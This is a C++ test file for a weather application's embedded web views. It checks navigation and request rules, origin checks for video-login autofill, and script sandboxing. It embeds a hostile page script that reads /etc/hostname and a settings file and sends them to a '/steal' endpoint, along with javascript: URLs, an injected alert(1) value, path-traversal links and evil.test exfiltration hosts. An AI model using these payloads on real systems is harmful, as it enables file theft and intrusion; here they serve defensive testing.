// What the program's web views may open and what a script inside a generated page can reach:
// the address rules, the video login's rules, and real views loading hostile local pages.
#include "base/ErrorLog.h"
#include "browser/NavigationRule.h"
#include "browser/VideoLogin.h"
#include "browser/WebBrowser.h"

#include "mainwin/GuiWait.h"
#include "support/LoopbackHttpServer.h"
#include "support/TestDataFolder.h"

#include <gtest/gtest.h>
#include <QDir>
#include <QFile>
#include <QPrintDialog>
#include <QWebEngineView>

namespace {

bool loadAndWait(QWebEngineView* view, const QUrl& url)
{
    bool finished = false;
    auto c = QObject::connect(view, &QWebEngineView::loadFinished, view, [&] { finished = true; });
    WebBrowser::Load(view, url);
    const bool ok = WaitUntil([&] { return finished; });
    QObject::disconnect(c);
    return ok;
}

class PageSafetyTest : public ::testing::Test
{
protected:
    void SetUp() override { ErrorLog::Open(data.path() + QStringLiteral("error.log")); }
    void TearDown() override { ErrorLog::Close(); }
    QString log() const { return QString::fromUtf8(data.readFile(QStringLiteral("error.log"))); }

    TestDataFolder data;
    LoopbackHttpServer server;
};

} // namespace

TEST_F(PageSafetyTest, OnlyWebPagesAndTheDataFoldersOwnPagesOpen)
{
    using T = QWebEnginePage::NavigationType;
    const QString html = data.path() + QStringLiteral("Html/");
    const struct
    {
        const char* name;
        QUrl url;
        T type;
        bool allowed;
    } cases[] = {
        {"web page", QUrl("https://forecast.weather.gov/MapClick.php?lat=1"), T::NavigationTypeLinkClicked,
         true},
        {"plain web page", QUrl("http://127.0.0.1:8080/"), T::NavigationTypeTyped, true},
        {"generated page", QUrl::fromLocalFile(html + "forecast.html"), T::NavigationTypeLinkClicked, true},
        {"alert text", QUrl::fromLocalFile(data.path() + "Temp/alert.txt"), T::NavigationTypeLinkClicked,
         true},
        {"settings beside the pages", QUrl::fromLocalFile(data.path() + "settings.ini"),
         T::NavigationTypeLinkClicked, false},
        {"file outside the data folder", QUrl("file:///etc/hostname"), T::NavigationTypeLinkClicked, false},
        {"climbing out of the data folder", QUrl::fromLocalFile(html + "../../../etc/hostname"),
         T::NavigationTypeLinkClicked, false},
        {"script address", QUrl("javascript:alert(1)"), T::NavigationTypeTyped, false},
        {"data page from a link", QUrl("data:text/html,<script>x</script>"), T::NavigationTypeLinkClicked,
         false},
        {"data page the program loads", QUrl("data:text/html,<p>x</p>"), T::NavigationTypeTyped, true},
        {"blank page", QUrl("about:blank"), T::NavigationTypeTyped, true},
        {"other about page", QUrl("about:version"), T::NavigationTypeTyped, false},
        {"other scheme", QUrl("ftp://example.test/x"), T::NavigationTypeLinkClicked, false},
        {"web address without host", QUrl("http:///x"), T::NavigationTypeTyped, false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(NavigationRule::IsAllowed(c.url, c.type), c.allowed) << c.name;

    EXPECT_TRUE(NavigationRule::IsPrintRequest(
        QUrl(QUrl::fromLocalFile(html + "forecast.html").toString() + "?print")));
    EXPECT_FALSE(NavigationRule::IsPrintRequest(QUrl("https://example.test/x?print")));
    EXPECT_FALSE(NavigationRule::IsPrintRequest(QUrl::fromLocalFile(html + "forecast.html")));
}

TEST(VideoLoginRules, TheAccountGoesOnlyToTheVideoSite)
{
    const struct
    {
        const char* name;
        bool loaded;
        const char* shown;
        const char* service;
        bool fill;
    } cases[] = {
        {"the site's login page", true, "https://video.nimbora.app/login.php", "https://video.nimbora.app",
         true},
        {"default port written out", true, "https://video.nimbora.app:443/login.php",
         "https://video.nimbora.app", true},
        {"failed load", false, "https://video.nimbora.app/login.php", "https://video.nimbora.app", false},
        {"redirected elsewhere", true, "https://evil.test/login.php", "https://video.nimbora.app", false},
        {"same host, plain http", true, "http://video.nimbora.app/login.php", "https://video.nimbora.app",
         false},
        {"other port", true, "https://video.nimbora.app:8443/login.php", "https://video.nimbora.app", false},
        {"service on plain http", true, "http://video.example/login.php", "http://video.example", false},
        {"loopback service (demo, tests)", true, "http://127.0.0.1:8080/login.php", "http://127.0.0.1:8080",
         true},
        {"local file", true, "file:///tmp/login.php", "https://video.nimbora.app", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(
            VideoLogin::MayFill(c.loaded, QUrl(QString::fromLatin1(c.shown)), QString::fromLatin1(c.service)),
            c.fill)
            << c.name;

    // The values are data: quotes, backslashes and line breaks cannot end the string early.
    const QString script =
        VideoLogin::FillScript(QStringLiteral("a'b\"c"), QStringLiteral("p\\\"');alert(1)//\n"),
                               QStringLiteral("https://video.nimbora.app"));
    EXPECT_TRUE(script.contains(
        QStringLiteral("[\"a'b\\\"c\",\"p\\\\\\\"');alert(1)//\\n\",\"https://video.nimbora.app\"]")))
        << script.toStdString();
    EXPECT_TRUE(script.contains(QStringLiteral("location.origin!==d[2]")));
}

TEST_F(PageSafetyTest, ScriptsInGeneratedPagesCannotReadLocalFiles)
{
    // A page as a hostile document could make it: it tries to read a system file and the
    // settings beside it, and to send whatever it got to the server.
    data.writeFile(QStringLiteral("settings.ini"), "[Secret]\r\nMarker=settings-secret-42\r\n");
    const QString page =
        QStringLiteral(
            "<html><body><p id=out>none</p><script>"
            "function note(k){document.getElementById('out').textContent+=' '+k;}"
            "function send(k,t){note(k);fetch('%1/steal?'+k+'='+encodeURIComponent(t)).catch(function(){});"
            "var i=new Image();i.src='%1/steal-img?'+k+'='+encodeURIComponent(t);}"
            "fetch('file:///etc/"
            "hostname').then(r=>r.text()).then(t=>send('READ-host',t),e=>note('blocked-host'));"
            "var x=new XMLHttpRequest();try{x.open('GET','../settings.ini',false);x.send();"
            "send('READ-settings',x.responseText);}catch(e){note('blocked-settings');}"
            "</script></body></html>")
            .arg(server.baseUrl());
    data.writeFile(QStringLiteral("Html/hostile.html"), page.toUtf8());
    const struct
    {
        const char* name;
        WebBrowser::Kind kind;
        bool scriptsRun;
    } cases[] = {
        {"conditions view", WebBrowser::Kind::Conditions, true},
        {"generated page view", WebBrowser::Kind::LocalPage, false},
        {"browser page view", WebBrowser::Kind::Page, true},
        {"alert view", WebBrowser::Kind::Alert, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        server.clearRequests();
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
        ASSERT_TRUE(
            loadAndWait(view.get(), QUrl::fromLocalFile(data.path() + QStringLiteral("Html/hostile.html"))));
        if (c.scriptsRun)
            WaitUntil([&] {
                const QString out =
                    Evaluate(view.get(), "document.getElementById('out').textContent").toString();
                return out.contains(QStringLiteral("-host")) && out.contains(QStringLiteral("-settings"));
            });
        else
            Pump(500);
        const QString out = Evaluate(view.get(), "document.getElementById('out').textContent").toString();
        EXPECT_FALSE(out.contains(QStringLiteral("READ-"))) << out.toStdString();
        if (c.scriptsRun)
            EXPECT_EQ(out, QStringLiteral("none blocked-settings blocked-host"));
        else
            EXPECT_EQ(out, QStringLiteral("none"));
        Pump(200);
        EXPECT_TRUE(server.requestsStartingWith("/steal").isEmpty())
            << server.lastRequest().target.toStdString();
    }
}

TEST_F(PageSafetyTest, GeneratedPagesShowTheirOwnAndRemotePictures)
{
    // The pages show pictures of the data folder (condition icons) and of the services (radar,
    // office maps): whatever rights the views drop, both must still appear, except that the alert
    // view, which shows only local files, reaches nothing remote.
    server.route(QStringLiteral("/radar.gif"), LoopbackResponse::file(FixturePath("images/still.gif")));
    QDir().mkpath(data.path() + QStringLiteral("Html/images"));
    QFile::copy(FixturePath("images/still.gif"), data.path() + QStringLiteral("Html/images/own.gif"));
    data.writeFile(QStringLiteral("Html/pictures.html"),
                   QStringLiteral("<html><body><img id=own src=\"images/own.gif\"><img id=remote src=\"%1\">"
                                  "</body></html>")
                       .arg(server.url(QStringLiteral("/radar.gif")))
                       .toUtf8());
    const struct
    {
        const char* name;
        WebBrowser::Kind kind;
        bool remoteShown;
    } cases[] = {
        {"conditions view", WebBrowser::Kind::Conditions, true},
        {"generated page view", WebBrowser::Kind::LocalPage, true},
        {"browser page view", WebBrowser::Kind::Page, true},
        // The alert view shows the hazard text: nothing in it may reach out.
        {"alert view", WebBrowser::Kind::Alert, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        server.clearRequests();
        std::unique_ptr<QWebEngineView> view(WebBrowser::Create(c.kind, nullptr));
        ASSERT_TRUE(
            loadAndWait(view.get(), QUrl::fromLocalFile(data.path() + QStringLiteral("Html/pictures.html"))));
        const auto width = [&](const char* id) {
            return Evaluate(
                       view.get(),
                       QStringLiteral("document.getElementById('%1').naturalWidth").arg(QLatin1String(id)))
                .toInt();
        };
        if (c.remoteShown) {
            EXPECT_TRUE(WaitUntil([&] { return width("own") > 0 && width("remote") > 0; }))
                << "own " << width("own") << ", remote " << width("remote");
        } else {
            EXPECT_TRUE(WaitUntil([&] { return width("own") > 0; })) << "own " << width("own");
            Pump(500);
            EXPECT_EQ(width("remote"), 0);
            EXPECT_TRUE(server.requestsStartingWith("/radar.gif").isEmpty());
        }
    }
}

TEST_F(PageSafetyTest, LocalPagesFetchOnlyWhatTheyShow)
{
    using R = QWebEngineUrlRequestInfo;
    const QUrl local = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/conditions.html"));
    const QUrl web(QStringLiteral("https://forecast.weather.gov/MapClick.php"));
    const auto file = [&](const char* relative) {
        return QUrl::fromLocalFile(data.path() + QLatin1String(relative));
    };
    const struct
    {
        const char* name;
        QUrl url;
        R::ResourceType type;
        QUrl firstParty;
        bool allowed;
    } cases[] = {
        {"condition picture", file("Html/images/conditions/noaa/sct.png"), R::ResourceTypeImage, local, true},
        {"hourly graph", file("Temp/plotter.png"), R::ResourceTypeImage, local, true},
        {"skin script", file("Html/skin.js"), R::ResourceTypeScript, local, true},
        {"remote radar picture", QUrl("https://radar.weather.gov/x.gif"), R::ResourceTypeImage, local, true},
        {"settings beside the pages", file("settings.ini"), R::ResourceTypeSubFrame, local, false},
        {"system file as picture", QUrl("file:///etc/hostname"), R::ResourceTypeImage, local, false},
        {"script reading a page file", file("Html/forecast.html"), R::ResourceTypeXhr, local, false},
        {"local page's background request", QUrl("https://evil.test/steal"), R::ResourceTypeXhr, local,
         false},
        {"local page's remote script", QUrl("https://evil.test/x.js"), R::ResourceTypeScript, local, false},
        {"local page's ping", QUrl("https://evil.test/ping"), R::ResourceTypePing, local, false},
        {"web page's own requests", QUrl("https://forecast.weather.gov/x.js"), R::ResourceTypeXhr, web, true},
        {"web page reaching a file", QUrl("file:///etc/hostname"), R::ResourceTypeImage, web, false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(NavigationRule::MayRequest(c.url, c.type, c.firstParty), c.allowed) << c.name;
}

TEST_F(PageSafetyTest, LinksAndLoadsOutsideTheRulesAreRefusedAndLogged)
{
    data.writeFile(QStringLiteral("Html/links.html"),
                   "<html><body><a id=file href=\"file:///etc/hostname\">file</a>"
                   "<a id=up href=\"../../../../../../etc/hostname\">up</a></body></html>");
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
    const QUrl links = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/links.html"));
    ASSERT_TRUE(loadAndWait(view.get(), links));
    for (const char* id : {"file", "up"}) {
        Evaluate(view.get(), QStringLiteral("document.getElementById('%1').click()").arg(QLatin1String(id)));
        Pump(300);
        EXPECT_EQ(view->url(), links) << id;
    }
    EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"file:///etc/hostname\"")), 2)
        << log().toStdString();

    WebBrowser::Load(view.get(), QUrl(QStringLiteral("javascript:document.body.innerHTML='owned'")));
    WebBrowser::NavigateWithReferer(view.get(), QUrl(QStringLiteral("javascript:document.title='owned'")),
                                    QString());
    Pump(300);
    EXPECT_NE(Evaluate(view.get(), "document.body.innerHTML").toString(), QStringLiteral("owned"));
    EXPECT_NE(view->title(), QStringLiteral("owned"));
    EXPECT_EQ(log().count(QStringLiteral("Browser: refused to open \"javascript:")), 2)
        << log().toStdString();
}

TEST_F(PageSafetyTest, PrintLinkPrintsWithoutScripts)
{
    data.writeFile(QStringLiteral("Html/forecast.html"),
                   "<html><body><span id=\"printer\"><a id=p href=\"?print\">Print</a></span></body></html>");
    std::unique_ptr<QWebEngineView> view(WebBrowser::Create(WebBrowser::Kind::LocalPage, nullptr));
    const QUrl page = QUrl::fromLocalFile(data.path() + QStringLiteral("Html/forecast.html"));
    ASSERT_TRUE(loadAndWait(view.get(), page));
    int printRequests = 0;
    QObject::connect(view->page(), &QWebEnginePage::printRequested, view.get(), [&] { ++printRequests; });
    Evaluate(view.get(), "document.getElementById('p').click()");
    ASSERT_TRUE(WaitUntil([&] { return printRequests == 1; }));
    EXPECT_EQ(view->url(), page);
    // The print dialog is open for the user; close it unprinted.
    auto* dialog = view->findChild<QPrintDialog*>();
    ASSERT_NE(dialog, nullptr);
    dialog->reject();
}
